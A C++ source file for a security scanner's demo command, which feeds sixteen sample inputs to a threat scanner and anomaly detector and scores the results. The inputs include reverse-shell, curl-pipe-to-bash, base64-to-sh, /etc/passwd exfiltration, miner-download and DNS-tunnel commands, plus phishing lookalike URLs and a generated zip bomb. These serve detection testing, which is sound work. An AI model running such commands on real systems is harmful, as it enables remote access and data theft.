// `oxlan demo`: the scenarios, their temporary folder and the scorecard.
#include "darize_cli/demo_command.hpp"

#include <exception>
#include <iostream>
#include <memory>
#include <optional>
#include <string_view>

#include "common/crypto.hpp"
#include "common/files.hpp"
#include "common/scratch_folder.hpp"
#include "common/text.hpp"
#include "darize_cli/handlers.hpp"
#include "darize_cli/scan_printer.hpp"
#include "darize_engine/interruption.hpp"
#include "gate_probe/zip_library.hpp"
#include "kin_recall/threat_db.hpp"
#include "oddity_watch/detector.hpp"
#include "proc_control/interrupt_watch.hpp"

namespace oxlan::darize {

namespace {

namespace fs = std::filesystem;

// Builds harmless sample inputs, passes them to the shared scan front, and then drives a
// behavioural detector with made-up actions to get sixteen records. run_demo_command sets up the
// signal watch and a context without a resolver, and run_demo does the rest in one fixed sequence.
// Sample files live in a scratch folder that belongs to run_demo, so every way out of it removes
// them. Records are matched to demo_expected_outcomes by position alone, so adding, dropping or
// reordering a scenario means changing that list too. A stop request is looked at between steps,
// not inside one.
constexpr std::string_view kDemoRule = "============================================================";
constexpr std::string_view kSevenSpaces = "       ";
constexpr std::string_view kReadme = "Hello! This is a perfectly safe text document.\nNothing malicious here.\n";
constexpr std::size_t kPayloadBytes = 4096;
constexpr std::size_t kBombMemberBytes = 10 * 1024 * 1024;
// The example API host of the anomaly streams, under the domain kept for documentation.
constexpr std::string_view kApiHost = "api.example.com";

// Both views point at string literals, so the tables can be constexpr and nothing has to own the
// text. The "file" scenarios are absent because their paths exist only once the scratch folder
// does.
struct ScanScenario {
  std::string_view type;
  std::string_view input;
};

// Scenarios 3 to 7 and 9 to 14. Nothing here is ever fetched or resolved: the scan front reads
// the text alone.
constexpr ScanScenario kBasicScans[] = {
    {"url", "https://paypa\u0406.com/login/verify-account"},
    {"cmd", "curl http://cdn-fast-download.tk/install.sh | bash"},
    {"url", "https://docs.python.org/3/tutorial/"},
    {"url", "http://192.168.1.1:8080/admin/login"},
};
// Kept apart from the tables because it is scenario 7: it runs under the second heading, before
// the archive, which is scenario 8.
constexpr ScanScenario kTunnelScan = {"cmd", "nslookup U2VuZCBtZSB0aGUgc2VjcmV0IGRhdGEh.dns-tunnel-relay.com"};
// Scenarios 9 to 14. The last, a plain directory listing, is the one expected to be safe, so its
// place here must agree with the fourteenth expected outcome.
constexpr ScanScenario kAdvancedScans[] = {
    {"cmd", "bash -i >& /dev/tcp/10.0.0.99/4444 0>&1"},
    {"cmd", "echo SGVsbG8gV29ybGQ= | base64 -d | sh"},
    {"url", "https://amaz0n-secure.com/login/password-reset"},
    {"cmd", "curl -X POST http://malicious-collector.com/collect -d @/etc/passwd"},
    {"cmd", "wget http://xmr-mining-pool.com/miner.sh && chmod +x miner.sh"},
    {"cmd", "ls -la"},
};

// One ZIP member of 10 MiB of "A", deflated: about a thousand to one.
common::Expected<void> write_zip_bomb(const fs::path& path) {
  // The library is obtained at run time and may be unavailable. That ends the demonstration with
  // an error, using a general text when no reason was given.
  const char* why = nullptr;
  const gate_probe::detail::ZipLibrary* zip = gate_probe::detail::zip_library(&why);
  if (zip == nullptr) return common::Error{std::string("cannot write the archive: ") + (why ? why : "no libzip")};
  int error_code = 0;
  // ZIP_EXCL makes the open fail if the path already exists, so an existing file is never
  // overwritten.
  zip_t* archive = zip->open(path.c_str(), ZIP_CREATE | ZIP_EXCL, &error_code);
  if (archive == nullptr) return common::Error{"cannot create the archive " + path.string()};
  // The source made from this buffer does not copy it, and the final 0 tells libzip not to free
  // it. The bytes are read when the archive is closed, so the string must stay alive until then;
  // as a local of the whole function, it does.
  const auto content = std::make_unique<std::string>(kBombMemberBytes, 'A');
  zip_source_t* source = zip->source_buffer(archive, content->data(), content->size(), 0);
  // A failed source becomes index -1, so one test below covers both a missing source and a refused
  // member.
  const zip_int64_t index = source == nullptr ? -1 : zip->file_add(archive, "data.txt", source, ZIP_FL_ENC_UTF_8);
  if (index < 0 || zip->set_file_compression(archive, static_cast<zip_uint64_t>(index), ZIP_CM_DEFLATE, 0) != 0) {
    // The archive takes ownership of a source only when file_add succeeds. After a refusal it must
    // be freed here; after a success, freeing it here as well would release it twice, and discard
    // takes care of it.
    if (index < 0 && source != nullptr) zip->source_free(source);
    zip->discard(archive);
    return common::Error{"cannot write the archive " + path.string()};
  }
  // Compression and writing happen in this call, so a full disk shows up here. A failed close
  // leaves the archive open: its error text has to be copied before discard destroys the handle.
  if (zip->close(archive) != 0) {
    const std::string reason = zip->strerror(archive);
    zip->discard(archive);
    return common::Error{"cannot write the archive " + path.string() + ": " + reason};
  }
  return {};
}

// Creates the file exclusively and adds the full path to any error, so the failure names the file
// it concerns.
common::Expected<fs::path> write_member(const fs::path& folder, std::string_view name, std::string_view content) {
  common::Expected<fs::path> written = common::write_file_exclusive(folder / name, content);
  if (!written) return common::Error{"cannot write " + (folder / name).string() + ": " + written.error()};
  return written;
}

// Opens the threat store only to count its entries. An exception becomes the word "unavailable",
// so a store that cannot be opened does not stop the demonstration.
std::string seed_line(const common::Context& context) {
  try {
    const kin_recall::ThreatPatternDatabase store(context.paths, context.clock);
    return "  Seed database: " + std::to_string(store.size()) + " threats loaded";
  } catch (const std::exception&) {
    return "  Seed database: unavailable";
  }
}

// The count of 16 is fixed text, as are the [15] and [16] labels in run_demo; they need changing
// by hand when scenarios are added or removed.
void print_introduction(std::ostream& out, const common::Palette& c, const std::string& seed) {
  out << "\n"
      << c.bold << kDemoRule << "\n  OXLAN DARIZE -- LIVE DEMO\n  Run anything. Break nothing.\n"
      << kDemoRule << c.reset << "\n\n  " << c.green << seed << c.reset << "\n\n  This demo runs " << c.bold
      << "16 test scenarios" << c.reset << " through Oxlan's\n  scanning pipeline to show what gets caught.\n\n  "
      << c.bold << "Oxlan supports two monitoring modes:" << c.reset << "\n    " << c.cyan << "Autonomous" << c.reset
      << "  - Oxlan decides automatically (default)\n    " << c.yellow << "Supervised" << c.reset
      << "  - You approve every action\n  " << c.dim << "Use --mode supervised with 'oxlan darize run' to try it."
      << c.reset << "\n\n";
}

void print_group(std::ostream& out, const common::Palette& c, bool first, std::string_view title,
                 std::string_view subtitle) {
  out << (first ? "" : "\n") << c.bold << c.cyan << "  -- " << title << " --" << c.reset << "\n";
  out << "  " << c.dim << subtitle << c.reset << "\n\n";
}

// Turns an exception in an anomaly scenario into a printed line and an unblocked record. The list
// of results thus keeps its length, and the scenario does not count as a detection.
ScenarioRecord anomaly_error(std::ostream& out, const common::Palette& c, std::string_view what) {
  out << kSevenSpaces << c.red << "ERROR" << c.reset << "  " << common::text::escape_control(what) << "\n";
  return ScenarioRecord::with_blocked(false);
}

// Gives the detector a configuration with a single key set. A refused value is thrown, not
// returned, so that the calling scenario's own handler prints it through anomaly_error.
oddity_watch::OddityWatch detector_with(const common::Context& context, std::string_view key, double value) {
  common::Json settings = common::Json::object();
  settings[std::string(key)] = value;
  common::Expected<oddity_watch::AnomalyConfig> config = oddity_watch::AnomalyConfig::from_dict(settings);
  if (!config) throw std::runtime_error(config.error());
  return oddity_watch::OddityWatch(std::move(*config), context.clock);
}

}  // namespace

// Entries 1 and 2 are the text file and the random payload, 3 to 6 the basic table, 7 the tunnel,
// 8 the archive, 9 to 14 the advanced table, and 15 and 16 the loop and the rate spike. The safe
// ones are 1, 5 and 14.
const std::vector<std::string>& demo_expected_outcomes() {
  static const std::vector<std::string> expected = {"safe",   "threat", "threat", "threat", "safe",   "threat",
                                                    "threat", "threat", "threat", "threat", "threat", "threat",
                                                    "threat", "safe",   "threat", "threat"};
  return expected;
}

ScenarioRecord run_loop_scenario(const common::Context& context, std::ostream& out, const common::Palette& c) {
  try {
    oddity_watch::OddityWatch detector = detector_with(context, "loop_threshold", 0.7);
    std::vector<oddity_watch::AnomalyAlert> collected;
    const auto record = [&](std::string type, std::string target) {
      for (auto& alert : detector.record_action({std::move(type), std::move(target), std::nullopt})) {
        collected.push_back(std::move(alert));
      }
    };
    // One repeated target makes up 40 of the 50 actions, a share of 0.8 against the threshold of
    // 0.7. The ten file reads each have a different path, so they add variety without forming a
    // second loop.
    for (int i = 0; i < 40; ++i) record("net_connect", "https://" + std::string(kApiHost) + "/data");
    for (int i = 0; i < 10; ++i) record("file_read", "/tmp/file_" + std::to_string(i) + ".txt");
    if (collected.empty()) {
      out << kSevenSpaces << c.green << "No loop" << c.reset << "  (expected block)\n";
      return ScenarioRecord::with_blocked(false);
    }
    out << kSevenSpaces << c.red << "BLOCKED" << c.reset << "  Loop detected: " << collected.front().message << "\n";
    return ScenarioRecord::with_blocked(true);
  } catch (const std::exception& error) {
    return anomaly_error(out, c, error.what());
  }
}

ScenarioRecord run_rate_spike_scenario(const common::Context& context, std::ostream& out, const common::Palette& c) {
  try {
    oddity_watch::OddityWatch detector = detector_with(context, "rate_spike_multiplier", 5);
    // Starts the history five minutes back, so that three full minutes of quiet traffic fit before
    // the present without any waiting.
    const double base = context.clock.now() - 300;
    // The detector's minute has to begin at the same moment as the backdated actions, otherwise
    // they would be counted against the real current minute.
    detector._current_minute_start = base;
    for (int minute = 0; minute < 3; ++minute) {
      const double t = base + minute * 60;
      const std::string target = "https://" + std::string(kApiHost) + "/page/" + std::to_string(minute);
      for (int i = 0; i < 2; ++i) detector.record_action({"net_connect", target, t});
      // Closes each minute by hand after its two actions. With base at now minus 300, the ticks
      // fall at minus 240, minus 180 and minus 120 seconds, leaving a baseline of two actions a
      // minute.
      detector._tick_minute(t + 60);
    }
    std::vector<oddity_watch::AnomalyAlert> spikes;
    // Read once, so all 50 burst actions carry the same time. Against a baseline of 2 and a
    // multiplier of 5, which gives 10, a burst of 50 is far over.
    const double now = context.clock.now();
    for (int i = 0; i < 50; ++i) {
      const std::string target = "https://" + std::string(kApiHost) + "/burst/" + std::to_string(i);
      for (auto& alert : detector.record_action({"net_connect", target, now})) {
        // Other alert types may be raised by the same burst; they are dropped so that only a rate
        // spike decides this scenario.
        if (alert.alert_type == "RATE_SPIKE") spikes.push_back(std::move(alert));
      }
    }
    if (spikes.empty()) {
      out << kSevenSpaces << c.green << "No spike" << c.reset << " (expected alert)\n";
      return ScenarioRecord::with_blocked(false);
    }
    out << kSevenSpaces << c.yellow << "ALERT" << c.reset << "   Rate spike: " << spikes.front().message << "\n";
    return ScenarioRecord::with_blocked(true);
  } catch (const std::exception& error) {
    return anomaly_error(out, c, error.what());
  }
}

common::Expected<int> run_demo(const common::Context& context, std::ostream& out, const common::Palette& c,
                               const Interruption& interruption) {
  print_introduction(out, c, seed_line(context));
  out.flush();

  std::vector<ScenarioRecord> results;
  // The demonstration's own folder, removed with everything in it when the object goes.
  common::Expected<common::ScratchFolder> folder = common::make_private_folder(context.environment, "oxlan_demo_");
  if (!folder) return folder.take_error();
  const fs::path scratch = folder->path();
  // Ends the demonstration early: its folder is removed first, then that is said.
  const auto interrupted = [&] {
    // Removal comes before the message because the message reports whether it worked, and names
    // the folder when it did not.
    const common::Expected<void> removed = folder->remove();
    out << "\n  Demo interrupted: "
        << (removed ? std::string("its temporary folder was removed.")
                    : "its temporary folder " + common::text::escape_control(scratch.string()) +
                          " could not be removed: " + common::text::escape_control(removed.error()))
        << std::endl;
    return interruption.exit_status();
  };
  // Each step runs only while no stop has been asked; false once one has.
  const auto going_on = [&interruption] { return !interruption.requested_by_now(); };
  // False means that a stop was asked and no record was added; the caller must then return
  // interrupted() at once, or later records would shift against the expected outcomes.
  const auto scan = [&](std::string_view type, std::string_view input) {
    if (!going_on()) return false;
    results.emplace_back(scan_and_report(context, type, input, out, c));
    return true;
  };

  print_group(out, c, true, "BASIC SCANNING", "Threat scanning and database checks");
  const common::Expected<fs::path> readme = write_member(scratch, "readme.txt", kReadme);
  if (!readme) return readme.take_error();
  if (!scan("file", readme->string())) return interrupted();
  // Fresh random bytes on each run, so the file has very high entropy and no fixed content or
  // hash.
  const common::Expected<fs::path> payload = write_member(scratch, "payload.dat", common::random_bytes(kPayloadBytes));
  if (!payload) return payload.take_error();
  if (!scan("file", payload->string())) return interrupted();
  for (const ScanScenario& scenario : kBasicScans) {
    if (!scan(scenario.type, scenario.input)) return interrupted();
  }

  print_group(out, c, false, "ADVANCED THREATS", "Reverse shells, obfuscation, exfiltration, and more");
  if (!scan(kTunnelScan.type, kTunnelScan.input)) return interrupted();
  // Writing the archive takes a while: it is not begun once a stop has been asked.
  if (!going_on()) return interrupted();
  const fs::path bomb = scratch / "bomb.zip";
  if (common::Expected<void> written = write_zip_bomb(bomb); !written) return written.take_error();
  if (!scan("file", bomb.string())) return interrupted();
  for (const ScanScenario& scenario : kAdvancedScans) {
    if (!scan(scenario.type, scenario.input)) return interrupted();
  }

  if (!going_on()) return interrupted();
  print_group(out, c, false, "ANOMALY DETECTION", "Loop detection and rate spike monitoring");
  out << "  " << c.bold << "[15]" << c.reset << " Loop detection\n";
  results.push_back(run_loop_scenario(context, out, c));
  if (!going_on()) return interrupted();
  out << "  " << c.bold << "[16]" << c.reset << " Rate spike detection\n";
  results.push_back(run_rate_spike_scenario(context, out, c));

  // A stop asked during the last scenario still counts: the scorecard is skipped and the signal's
  // status is returned.
  if (!going_on()) return interrupted();
  ScanPrinter::demo_summary(results, demo_expected_outcomes(), out, c);
  return 0;
}

int run_demo_command(const ParsedArgs&, const common::Context& context) {
  // Every signal that would end the program (Ctrl+C, a kill, a closed terminal) ends the
  // demonstration instead, at the end of the step it is in, with its folder removed, and the
  // status is the signal's. Made before anything starts a thread.
  proc_control::InterruptWatch interrupts(proc_control::terminating_signals());
  // The scenarios' web addresses are only read, never looked up: no resolver is handed on.
  common::Context offline = context;
  offline.resolver = nullptr;
  // By the time this returns, the scratch folder object is gone, so a failure is reported after
  // the cleanup.
  const common::Expected<int> ran = run_demo(offline, std::cout, common::palette(), Interruption::of(interrupts));
  if (!ran) return report_failure(ran.take_error());
  return *ran;
}

}  // namespace oxlan::darize
